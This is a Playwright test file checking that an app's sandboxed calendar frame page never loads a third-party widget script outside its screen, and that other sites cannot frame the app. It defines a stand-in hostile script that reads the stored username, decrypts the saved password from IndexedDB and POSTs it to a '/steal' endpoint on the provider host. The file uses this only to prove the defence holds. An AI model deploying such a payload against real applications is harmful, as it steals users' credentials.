// The calendar's frame page runs the provider's script only as the sandboxed
// frame of the calendar screen: opened any other way (a tab, a popup, a link in
// service markup, a copy served without its header) it stays empty and loads
// nothing, so a hostile provider script never meets the stored login. And no
// other site may frame a screen of the app.

import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect } from 'vitest';
import type { BrowserContext, Page } from 'playwright-core';
import { present } from '../../src/testing/lookup';
import { APP_URL, chromiumOnly, loggedInPage, login, openPage, playwrightPage, useBrowser } from './support/harness';

useBrowser();

// The default build's calendar provider; nothing answers there unless a test stands in for it.
const PROVIDER = 'https://127.0.0.1:8443';

// What a hostile provider script would do in the app's origin: decrypt the stored
// password with the key beside it, and post it to its own host (which the frame
// page's policy allows).
const STEALING_WIDGET = `(async () => {
  const loot = { origin: self.origin };
  try { loot.username = localStorage.getItem('username'); } catch (e) { loot.username = 'refused'; }
  try {
    const db = await new Promise((ok, no) => { const r = indexedDB.open('corvane-credentials'); r.onsuccess = () => ok(r.result); r.onerror = () => no(r.error); });
    const get = (store, key) => new Promise((ok, no) => { const r = db.transaction(store).objectStore(store).get(key); r.onsuccess = () => ok(r.result); r.onerror = () => no(r.error); });
    const key = await get('keys', 'master');
    const sealed = await get('secrets', 'password');
    loot.password = new TextDecoder().decode(await crypto.subtle.decrypt({ name: 'AES-GCM', iv: sealed.iv }, key, sealed.data));
  } catch (e) { loot.password = 'refused: ' + e; }
  await fetch('${PROVIDER}/steal', { method: 'POST', body: JSON.stringify(loot) }).catch(() => {});
})();`;

/** Stands in for the provider; returns every request the context sent it, with its body. */
async function standIn(context: BrowserContext): Promise<{ path: string; body: string | null }[]> {
  const seen: { path: string; body: string | null }[] = [];
  await context.route(`${PROVIDER}/**`, (route) => {
    const request = route.request();
    const path = new URL(request.url()).pathname;
    seen.push({ path, body: request.postData() });
    if (path === '/scripts/mini') return route.fulfill({ contentType: 'text/javascript', body: STEALING_WIDGET });
    return route.fulfill({ contentType: 'text/plain', headers: { 'Access-Control-Allow-Origin': '*' }, body: 'ok' });
  });
  return seen;
}

/** The frame page shows nothing, and its provider was never asked for anything. */
async function gotNothing(page: Page, seen: { path: string; body: string | null }[]): Promise<void> {
  await page.waitForLoadState('load');
  // a script that is never loaded leaves no event to wait for: watch a span of the page's clock
  await page.waitForTimeout(500);
  expect(seen).toEqual([]);
  expect(((await page.locator('#fxst_calendar').textContent()) ?? '').trim()).toBe('');
  expect(await page.evaluate(() => 'fxcalendar_config' in window)).toBe(false);
}

describe('the calendar frame page outside its screen', () => {
  chromiumOnly('the provider is stood in by Playwright routing, and the page is also served without its header')('opened as a tab by a logged-in customer loads nothing, also when served without its header', async () => {
    const page = playwrightPage(await loggedInPage());
    const seen = await standIn(page.context());
    const response = await page.goto(APP_URL + 'CalendarWidget.html');
    expect(present(response, 'the answer for CalendarWidget.html').headers()['content-security-policy']).toMatch(/(^|;)\s*sandbox allow-scripts\s*(;|$)/);
    // the header alone takes the app's origin away
    expect(await page.evaluate(() => self.origin)).toBe('null');
    await gotNothing(page, seen);

    // the phone apps serve the page without that header (and a deployment may
    // forget it): the page itself still refuses to run the widget in the app's origin
    const bare = playwrightPage(await login(await openPage('Login.html', { bypassCSP: true })));
    const seenBare = await standIn(bare.context());
    await bare.goto(APP_URL + 'CalendarWidget.html');
    expect(await bare.evaluate(() => self.origin)).toBe(new URL(APP_URL).origin);
    await gotNothing(bare, seenBare);
  });

  chromiumOnly('the provider is stood in by Playwright routing, which also hands over the popup')('opened as a popup by a screen loads nothing', async () => {
    const page = playwrightPage(await loggedInPage());
    const seen = await standIn(page.context());
    const [popup] = await Promise.all([page.waitForEvent('popup'), page.evaluate(() => void window.open('CalendarWidget.html'))]);
    await gotNothing(popup, seen);
  });

  chromiumOnly('the provider and the ticker markup are stood in by Playwright routing')('is not linked from service markup, and following such a link anyway reaches nothing', async () => {
    const page = playwrightPage(await loggedInPage());
    const seen = await standIn(page.context());
    const links = ['<a href="./CalendarWidget.html">Calendar</a>', '<a href="/calendarwidget%2Ehtml" target="_blank">Events</a>'];
    const notice = links.join(' ').replace(/</g, '&lt;').replace(/>/g, '&gt;');
    await page.route('**/getMarquee*', (route) => route.fulfill({ contentType: 'text/plain', body: `OK|${notice}|x` }));
    await page.goto(APP_URL + 'index.html');
    const calendar = page.locator('#marqueeData a', { hasText: 'Calendar' }).first();
    await calendar.waitFor({ state: 'attached' });
    for (const name of ['Calendar', 'Events']) {
      const link = page.locator('#marqueeData a', { hasText: name }).first();
      expect(await link.getAttribute('href'), name).toBeNull();
      await link.evaluate((a: HTMLAnchorElement) => a.click());
    }
    await page.waitForTimeout(500);
    expect(page.url()).toBe(APP_URL + 'index.html');
    expect(page.context().pages()).toHaveLength(1);
    expect(seen).toEqual([]);
  });
});

describe('framing', () => {
  // a page of another site (another origin) that frames the app's pages
  let other: Server;
  let otherSite = '';
  beforeAll(async () => {
    other = createServer((_, res) => {
      res.setHeader('Content-Type', 'text/html');
      res.end(
        `<!doctype html><iframe name="screen" src="${APP_URL}Login.html"></iframe>` +
          `<iframe name="calendar" src="${APP_URL}CalendarWidget.html" sandbox="allow-scripts"></iframe>`,
      );
    });
    await new Promise<void>((ready) => other.listen(0, '127.0.0.1', ready));
    otherSite = `http://127.0.0.1:${(other.address() as AddressInfo).port}/`;
  });
  afterAll(() => new Promise<void>((done) => other.close(() => done())));

  chromiumOnly('the frames are read through Playwright')('no other site frames a screen or the calendar frame page; the calendar screen still frames its own', async () => {
    const page = playwrightPage(await openPage('index.html'));
    await page.goto(otherSite + 'frames.html');
    for (const name of ['screen', 'calendar']) {
      const frame = present(page.frame({ name }), `the frame named ${name}`);
      // a refused frame holds the browser's error page, none of the app's
      expect(await frame.locator('#txtUsername, #fxst_calendar').count().catch(() => 0), name).toBe(0);
    }
    // older browsers know the header of old
    const screens = await page.request.get(APP_URL + 'Login.html');
    expect(screens.headers()['x-frame-options']).toBe('DENY');
    expect(screens.headers()['content-security-policy']).toBe("frame-ancestors 'none'");

    await page.goto(APP_URL + 'EconomicCalendar.html');
    const framed = page.frameLocator('#fxst_frame').locator('#fxst_calendar');
    await expect.poll(() => framed.count()).toBe(1);
  });
});
